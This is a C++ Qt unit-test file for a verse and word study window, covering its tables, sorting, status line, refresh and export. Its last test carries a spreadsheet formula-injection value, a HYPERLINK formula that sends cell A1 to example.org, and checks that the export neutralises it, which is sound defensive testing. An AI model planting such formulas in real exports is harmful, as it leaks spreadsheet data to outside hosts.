// Tests of the Study window's tables: their rows, sorting, status line, refresh, verse lines and export.
#include <QAction>
#include <QCheckBox>
#include <QDir>
#include <QFile>
#include <QItemSelectionModel>
#include <QLabel>
#include <QPushButton>
#include <QTabWidget>
#include <QTableView>
#include <QTest>

#include <gtest/gtest.h>

#include <cstdint>
#include <memory>
#include <string>
#include <vector>

#include "Arabic.h"
#include "RunProcess.h"
#include "StudyWindowSupport.h"
#include "WindowTestSupport.h"
#include "core/study/Listings.h"
#include "core/study/TextFigures.h"
#include "core/study/ValueFilter.h"
#include "core/text/TextLines.h"
#include "tables/TsvWriter.h"
#include "ui/CodePage.h"
#include "ui/Field.h"
#include "ui/Unit1.h"
#include "ui/pane/Pane.h"
#include "ui/study/StudyModel.h"
#include "ui/study/StudyWindow.h"

namespace {

using nuvrek::ui::StudyModel;
using nuvrek::ui::StudyWindow;
using nuvrek::ui::TForm1;

// Reads a column as numbers from its display texts; a text toLongLong cannot parse becomes 0, so
// it suits numeric columns only.
std::vector<std::int64_t> columnNumbers(const StudyModel& model, int column)
{
    std::vector<std::int64_t> numbers;
    for (int row = 0; row < model.rowCount(); ++row)
        numbers.push_back(model.data(model.index(row, column)).toString().toLongLong());
    return numbers;
}

class StudyWindowTest : public StudyWindowFixture {};

// Verse 1:1 holds both words, 1:2 only allah and 1:3 only bism, so across the three verses each
// word occurs twice among four words.
const std::string bismAllah = arabic::bism + " " + arabic::allah;
const std::string smallVerses = "1:1 " + bismAllah + "\r\n1:2 " + arabic::allah + "\r\n1:3 " + arabic::bism + "\r\n";

}  // namespace

TEST_F(StudyWindowTest, TheModelsRowsAreTheTablesTheCommandLineWrites)
{
    // The same text feeds both the window and the expected tables built below.
    const std::string verses = generatedVerses(200);
    start(verses);
    StudyWindow& study = open(form->VerseTable1);
    const StudyWidgets parts(study);
    nuvrek::TextLines lines;
    // Lines built straight from the verses, so the expected tables come from the core library and
    // not from the window.
    lines.takeText(nuvrek::Text(verses));
    using nuvrek::WordForm;
    struct Case {
        const char* name;
        std::string contains;
        std::string value;
        std::string multipleOf;
        WordForm form;
    };
    // Each case sets the four filters the window has; the last one checks that a divisor of 0
    // filters nothing.
    const Case cases[] = {
        {"everything", "", "", "", WordForm::asWritten},
        {"a selection", arabic::lam, "", "", WordForm::asWritten},
        {"a selection across words", arabic::meem + " " + arabic::alef, "", "", WordForm::asWritten},
        {"multiples", "", "", "7", WordForm::asWritten},
        {"a value and a selection", arabic::beh, "95", "", WordForm::asWritten},
        {"plain words", arabic::seen + arabic::lam, "", "", WordForm::plain},
        {"a divisor below one keeps every row", "", "", "0", WordForm::plain},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        parts.plainWords->setChecked(c.form == WordForm::plain);
        parts.contains->setBytes(c.contains);
        parts.valueIs->setBytes(c.value);
        parts.multipleOf->setBytes(c.multipleOf);

        nuvrek::ValueFilter filter;
        if (!c.value.empty())
            filter.value = std::stoll(c.value);
        // A divisor below one is not set on the filter at all, matching "a divisor below one keeps
        // every row".
        if (!c.multipleOf.empty() && std::stoll(c.multipleOf) >= 1)
            filter.multipleOf = std::stoll(c.multipleOf);
        // Built with the case's word form, as the plain words check in the window changes how
        // words are formed.
        const nuvrek::StudyTables tables = nuvrek::buildStudyTables(lines, c.form);
        const nuvrek::VerseSelection selected = nuvrek::selectVerses(tables.verses, c.contains);
        std::vector<std::int32_t> verseRows = selected.rows;
        // Verse rows are first chosen by selection, then kept only if their value passes the
        // filter, as the window does.
        nuvrek::filterByValue(verseRows, filter, [&](std::int32_t i) { return tables.verses.rows[i].figures.value; });
        // The model shows no totals row, so the listing is built without one.
        const nuvrek::VerseListing verseListing(tables.verses, selected, verseRows, nuvrek::Totals::without);
        // Both sides are TSV with text in Windows-1256, so the bytes compare exactly.
        EXPECT_EQ(modelAsTsv(*parts.verseModel), writeTsv(verseListing, nuvrek::tables::TsvText::windows1256));

        // Unlike verses, word selection also takes the word form.
        std::vector<std::int32_t> wordRows = nuvrek::selectWords(tables.words, c.contains, c.form);
        nuvrek::filterByValue(wordRows, filter, [&](std::int32_t i) { return tables.words.rows[i].figures.value; });
        const nuvrek::WordListing wordListing(tables.words, wordRows, nuvrek::Totals::without);
        EXPECT_EQ(modelAsTsv(*parts.wordModel), writeTsv(wordListing, nuvrek::tables::TsvText::windows1256));
    }
}

TEST_F(StudyWindowTest, TheModelsRowsAreWhatNuvrekReportWrites)
{
    start(generatedVerses(120));
    StudyWindow& study = open(form->VerseTable1);
    const StudyWidgets parts(study);
    const std::string here = QDir::currentPath().toStdString();
    struct Case {
        const char* name;
        std::vector<std::string> arguments;
        const StudyModel* model;
    };
    // The filters are set once; each case's arguments repeat them, with the selection sent on
    // standard input.
    parts.contains->setBytes(arabic::lam);
    parts.plainWords->setChecked(true);
    parts.multipleOf->setBytes("3");
    const Case cases[] = {
        {"verse table", {"verse-table", "--multiple-of", "3"}, parts.verseModel},
        {"word table", {"word-table", "--plain", "--multiple-of", "3"}, parts.wordModel},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const ProcessResult result = runProcess(NUVREK_REPORT, c.arguments, arabic::lam, here);
        EXPECT_EQ(result.status, 0) << result.err;
        // The whole TSV, header included, must equal the command's standard output byte for byte.
        EXPECT_EQ(modelAsTsv(*c.model), result.out);
    }
}

TEST_F(StudyWindowTest, ColumnsSortAsNumbersAndAsTextsEitherWay)
{
    start(generatedVerses(300));
    StudyWindow& study = open(form->VerseTable1);
    const StudyWidgets parts(study);
    StudyModel& model = *parts.verseModel;
    const int value = 5;
    // Column 5 is checked to be "value" before its numbers are used.
    ASSERT_EQ(model.headerData(value, Qt::Horizontal).toString(), QStringLiteral("value"));
    const std::vector<std::int64_t> unsorted = columnNumbers(model, value);

    // The row the user selected stays selected wherever the sort puts it.
    parts.verseView->selectRow(3);
    // The line number in column 0 identifies the selected verse after the sort.
    const QString selectedLine = model.data(model.index(3, 0)).toString();

    model.sort(value, Qt::AscendingOrder);
    const QModelIndexList selected = parts.verseView->selectionModel()->selectedRows();
    ASSERT_EQ(selected.size(), 1);
    EXPECT_EQ(model.data(model.index(selected[0].row(), 0)).toString(), selectedLine);
    // Row 3 must have moved, or keeping the selection would prove nothing.
    EXPECT_NE(selected[0].row(), 3);
    std::vector<std::int64_t> ascending = columnNumbers(model, value);
    EXPECT_TRUE(std::is_sorted(ascending.begin(), ascending.end()));
    // Values of two and of three digits: an order by their texts would differ.
    ASSERT_LT(ascending.front(), 100);
    // Values on both sides of 100: as texts "100" would sort before "99", so sorted numbers show a
    // numeric sort.
    ASSERT_GE(ascending.back(), 100);

    model.sort(value, Qt::DescendingOrder);
    std::vector<std::int64_t> descending = columnNumbers(model, value);
    EXPECT_TRUE(std::is_sorted(descending.rbegin(), descending.rend()));
    std::vector<std::int64_t> all = unsorted;
    std::sort(all.begin(), all.end());
    // The ascending column equals a sorted copy of the unsorted one, so sorting neither lost nor
    // added rows.
    EXPECT_EQ(ascending, all);

    // A filter keeps the sort.
    parts.contains->setBytes(arabic::beh);
    descending = columnNumbers(model, value);
    EXPECT_TRUE(std::is_sorted(descending.rbegin(), descending.rend()));
    // Fewer rows show that the beh filter took effect while the descending order held.
    EXPECT_LT(descending.size(), unsorted.size());

    // Equal values keep the line order; the references sort as texts, the
    // lines without one first.
    model.sort(1, Qt::AscendingOrder);
    std::vector<std::string> references;
    for (int row = 0; row < model.rowCount(); ++row)
        references.push_back(model.data(model.index(row, 1)).toString().toStdString());
    EXPECT_TRUE(std::is_sorted(references.begin(), references.end()));
    // The first reference is empty, the lines without one put first.
    EXPECT_EQ(references.front(), "");
}

TEST_F(StudyWindowTest, TheStatusLineGivesTheRowsShownAndTheTotals)
{
    start(smallVerses);
    StudyWindow& study = open(form->VerseTable1);
    const StudyWidgets parts(study);
    const nuvrek::TextFigures bism = nuvrek::textFigures(arabic::bism);
    const nuvrek::TextFigures allah = nuvrek::textFigures(arabic::allah);
    // Builds the shared suffix of letters, counted and value sums.
    const auto figures = [](std::int64_t letters, std::int64_t counted, std::int64_t value) {
        return QStringLiteral(", letters %1, counted %2, value %3").arg(letters).arg(counted).arg(value);
    };
    struct Case {
        const char* name;
        std::string contains;
        std::string value;
        StudyWindow::Tab tab;
        QString expected;
    };
    const Case cases[] = {
        {"every verse", "", "", StudyWindow::Tab::verses,
         QStringLiteral("3 rows shown, words 4")
             + figures(2 * (bism.letters + allah.letters), 2 * (bism.counted + allah.counted),
                       2 * (bism.value + allah.value))},
        {"the verses holding a word, with their tokens", arabic::allah, "", StudyWindow::Tab::verses,
         QStringLiteral("2 rows shown, words 3")
             + figures(bism.letters + 2 * allah.letters, bism.counted + 2 * allah.counted, bism.value + 2 * allah.value)
             + QStringLiteral(", tokens 2")},
        {"a value no verse has", "", "1", StudyWindow::Tab::verses, QStringLiteral("0 rows shown")},
        // A verse holding both words counts once; each word's figures count
        // every time it occurs.
        {"every word", "", "", StudyWindow::Tab::words,
         QStringLiteral("2 rows shown, count 4, verses 3")
             + figures(2 * (bism.letters + allah.letters), 2 * (bism.counted + allah.counted),
                       2 * (bism.value + allah.value))},
        {"the words of one value", "", std::to_string(allah.value), StudyWindow::Tab::words,
         QStringLiteral("1 rows shown, count 2, verses 2")
             + figures(2 * allah.letters, 2 * allah.counted, 2 * allah.value)},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        study.showTab(c.tab);
        parts.contains->setBytes(c.contains);
        parts.valueIs->setBytes(c.value);
        EXPECT_EQ(parts.status->text(), c.expected);
    }
}

TEST_F(StudyWindowTest, TheMenuOpensOneWindowOnTheChosenTabWithTheVersePanesSelection)
{
    TForm1& main = start(smallVerses);
    // The selected line, reference included, becomes the contains text, and only verse 1:2 holds
    // it, so one row shows.
    main.Memo1->lines().selectLine(1);
    StudyWindow& study = open(main.VerseTable1);
    const StudyWidgets parts(study);
    EXPECT_TRUE(study.isVisible());
    EXPECT_EQ(parts.tabs->currentIndex(), 0);
    EXPECT_EQ(parts.tabs->tabText(0), QStringLiteral("Verses"));
    EXPECT_EQ(parts.tabs->tabText(1), QStringLiteral("Words"));
    EXPECT_EQ(std::string(parts.contains->bytes()), "1:2 " + arabic::allah);
    EXPECT_EQ(parts.verseModel->rowCount(), 1);

    main.Memo1->lines().selectLine(2);
    StudyWindow& again = open(main.WordTable1);
    // Opening again through the word table action reuses the same window, switches it to the Words
    // tab and takes the new selection.
    EXPECT_EQ(&again, &study);
    EXPECT_EQ(parts.tabs->currentIndex(), 1);
    EXPECT_EQ(std::string(parts.contains->bytes()), "1:3 " + arabic::bism);

    // Closing it leaves the main window as it was.
    study.close();
    EXPECT_FALSE(study.isVisible());
    EXPECT_EQ(main.Memo1->lines().text(), smallVerses);
}

TEST_F(StudyWindowTest, RefreshRereadsTheVersePaneAsItStands)
{
    TForm1& main = start(smallVerses);
    StudyWindow& study = open(main.VerseTable1);
    const StudyWidgets parts(study);
    // Activated so the F5 key click reaches the window.
    activate(study);
    main.Memo1->lines().append("1:4 " + arabic::allah);
    // Editing the pane alone leaves the model as it was until a refresh.
    EXPECT_EQ(parts.verseModel->rowCount(), 3);
    QTest::keyClick(&study, Qt::Key_F5);
    EXPECT_EQ(parts.verseModel->rowCount(), 4);
    main.Memo1->lines().append("1:5 " + arabic::bism);
    parts.refreshButton->click();
    EXPECT_EQ(parts.verseModel->rowCount(), 5);
    // After 1:4 allah and 1:5 bism each word occurs three times, so the first word row counts 3
    // whichever word it is.
    EXPECT_EQ(parts.wordModel->data(parts.wordModel->index(0, 1)).toString(), QStringLiteral("3"));
}

TEST_F(StudyWindowTest, DoubleClickingAVerseSelectsItsLineInTheVersePaneInTextMode)
{
    TForm1& main = start(smallVerses);
    StudyWindow& study = open(main.VerseTable1);
    const StudyWidgets parts(study);
    main.Divide1Click(&main);
    // By value, highest first: the verse of both words comes first.
    parts.verseModel->sort(5, Qt::DescendingOrder);
    // On the text column (no tokens column without a selection).
    emit parts.verseView->doubleClicked(parts.verseModel->index(0, 6));
    EXPECT_TRUE(main.Memo1->isVisibleTo(&main));
    EXPECT_FALSE(main.Memo3->isVisibleTo(&main));
    // The double click shows the text pane in place of the other and selects the whole verse line
    // there.
    EXPECT_EQ(std::string(main.Memo1->lines().selectedText()), "1:1 " + bismAllah);

    parts.contains->setBytes(arabic::bism);
    // With bism selected the rows are 1:1 and 1:3, still by value descending, so row 1 is 1:3.
    emit parts.verseView->doubleClicked(parts.verseModel->index(1, 0));
    EXPECT_EQ(std::string(main.Memo1->lines().selectedText()), "1:3 " + arabic::bism);
}

TEST_F(StudyWindowTest, ExportWritesTheRowsShownInTheChosenFormat)
{
    start(smallVerses);
    StudyWindow& study = open(form->VerseTable1);
    const StudyWidgets parts(study);
    activate(study);
    parts.contains->setBytes(arabic::allah);
    parts.verseModel->sort(0, Qt::DescendingOrder);
    const nuvrek::TextFigures both = nuvrek::textFigures(bismAllah);
    const nuvrek::TextFigures allah = nuvrek::textFigures(arabic::allah);
    // Joins a row's first fields, the three figures and the rest with the given separator.
    const auto row = [](const char* separator, const std::string& first, const nuvrek::TextFigures& f,
                        const std::string& rest) {
        return first + separator + std::to_string(f.letters) + separator + std::to_string(f.counted) + separator
               + std::to_string(f.value) + separator + rest;
    };
    const std::string utf8Allah = "\xD8\xA7\xD9\x84\xD9\x84\xD9\x87";
    const std::string utf8Bism = "\xD8\xA8\xD8\xB3\xD9\x85";
    struct Case {
        const char* name;
        nuvrek::tables::TableFormat format;
        StudyWindow::Tab tab;
        std::string expected;
    };
    const Case cases[] = {
        {"CSV, UTF-8 with a byte-order mark", nuvrek::tables::TableFormat::csv, StudyWindow::Tab::verses,
         "\xEF\xBB\xBFline,reference,words,letters,counted,value,tokens,text\r\n"
             + row(",", "2,1:2,1", allah, "1," + utf8Allah + "\r\n")
             + row(",", "1,1:1,2", both, "1," + utf8Bism + " " + utf8Allah + "\r\n")},
        {"TSV in Windows-1256", nuvrek::tables::TableFormat::tsv, StudyWindow::Tab::verses,
         "line\treference\twords\tletters\tcounted\tvalue\ttokens\ttext\n"
             + row("\t", "2\t1:2\t1", allah, "1\t" + arabic::allah + "\n")
             + row("\t", "1\t1:1\t2", both, "1\t" + bismAllah + "\n")},
        {"JSON of the words tab", nuvrek::tables::TableFormat::json, StudyWindow::Tab::words,
         "[\n{\"word\":\"" + utf8Allah + "\",\"count\":2,\"verses\":2,\"letters\":" + std::to_string(allah.letters)
             + ",\"counted\":" + std::to_string(allah.counted) + ",\"value\":" + std::to_string(allah.value)
             + "}\n]\n"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        study.showTab(c.tab);
        // The path and format the export is to use for this case.
        exportTo = nuvrek::ui::ExportTarget{QDir::current().filePath(QStringLiteral("shown")), c.format};
        // Ctrl+E exports just as the export button does.
        QTest::keyClick(&study, Qt::Key_E, Qt::ControlModifier);
        EXPECT_EQ(readFileBytes(exportTo->path.toStdString()), c.expected);
    }

    // A cancelled dialog writes nothing; a file that cannot be written is an error.
    exportTo.reset();
    parts.exportButton->click();
    exportTo = nuvrek::ui::ExportTarget{QStringLiteral("/nonexistent/shown.csv"), nuvrek::tables::TableFormat::csv};
    parts.exportButton->click();
    // One error in all: the export with no target set raised none, the unwritable path raised one.
    ASSERT_EQ(record.errors.size(), 1u);
    EXPECT_TRUE(record.errors[0].startsWith(QStringLiteral("Cannot write /nonexistent/shown.csv")));
}

TEST_F(StudyWindowTest, ExportedCsvShowsAFormulaInAVerseAsText)
{
    // A spreadsheet opening the export would run the verse as a link and
    // show the word as 1; the apostrophe keeps both texts. Numbers stay numbers.
    const std::string link = "=HYPERLINK(\"http://example.org/?x=\"&A1,\"click\")";
    // Verse 1:1 is one word, a formula with no spaces; verse 1:2 is the single word "-2+3".
    start("1:1 " + link + "\r\n1:2 -2+3\r\n");
    StudyWindow& study = open(form->VerseTable1);
    const StudyWidgets parts(study);
    activate(study);
    // Exports the given tab to shown.csv and returns the file's bytes.
    const auto exported = [&](StudyWindow::Tab tab) {
        study.showTab(tab);
        exportTo = nuvrek::ui::ExportTarget{QDir::current().filePath(QStringLiteral("shown.csv")),
                                            nuvrek::tables::TableFormat::csv};
        parts.exportButton->click();
        return readFileBytes(exportTo->path.toStdString());
    };
    const auto figures = [](std::string_view text) {
        const nuvrek::TextFigures f = nuvrek::textFigures(text);
        return std::to_string(f.letters) + "," + std::to_string(f.counted) + "," + std::to_string(f.value);
    };
    // The field keeps the apostrophe in front, doubles its inner quotes and is quoted whole
    // because it holds quotes and commas.
    const std::string quotedLink = "\"'=HYPERLINK(\"\"http://example.org/?x=\"\"&A1,\"\"click\"\")\"";
    EXPECT_EQ(exported(StudyWindow::Tab::verses),
              "\xEF\xBB\xBFline,reference,words,letters,counted,value,text\r\n1,1:1,1," + figures(link) + ","
                  + quotedLink + "\r\n2,1:2,1," + figures("-2+3") + ",'-2+3\r\n");
    // Each verse is a single word, so the words tab lists both texts, each with count 1 in 1
    // verse.
    EXPECT_EQ(exported(StudyWindow::Tab::words), "\xEF\xBB\xBFword,count,verses,letters,counted,value\r\n" + quotedLink
                                                     + ",1,1," + figures(link) + "\r\n'-2+3,1,1," + figures("-2+3")
                                                     + "\r\n");
}
